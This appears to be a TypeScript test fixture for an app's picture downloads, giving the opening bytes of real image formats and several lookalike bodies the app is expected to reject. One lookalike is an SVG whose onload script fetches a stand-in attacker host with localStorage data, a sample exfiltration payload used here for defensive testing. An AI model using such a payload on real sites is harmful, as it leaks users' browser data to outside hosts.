// Reply bodies for picture downloads: the first bytes of each kind the app keeps, and lookalikes.

const bytes = (...parts: (string | number[])[]) =>
  Uint8Array.from(
    parts.flatMap((part) => (typeof part === 'string' ? [...part].map((c) => c.charCodeAt(0)) : part)),
  );

export const PICTURES = {
  png: bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], [0, 0, 0, 13], 'IHDR', [0, 0, 1, 0]),
  jpeg: bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16], 'JFIF', [0, 1, 2]),
  webp: bytes('RIFF', [0x24, 0, 0, 0], 'WEBPVP8 ', [0x18, 0, 0, 0]),
  gif: bytes('GIF89a', [1, 0, 1, 0, 0x80, 0, 0]),
  gif87: bytes('GIF87a', [1, 0, 1, 0, 0, 0, 0]),
};

export const NOT_PICTURES = {
  'an SVG drawing with a script': bytes(
    '<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil.example/?\'+localStorage.length)"/>',
  ),
  'an HTML error page': bytes('<!doctype html><title>Error</title><h1>Something went wrong</h1>'),
  'an empty body': bytes(),
  'the first bytes of a PNG only': bytes([0x89, 0x50, 0x4e]),
  'a bitmap': bytes('BM', [0x3a, 0, 0, 0, 0, 0, 0, 0]),
  'a RIFF sound': bytes('RIFF', [0x24, 0, 0, 0], 'WAVEfmt '),
  JSON: bytes('{"ok":true}'),
};

/** One character per byte, as the phone tests' memory disk keeps files. */
export const asDiskText = (body: Uint8Array) => String.fromCharCode(...body);
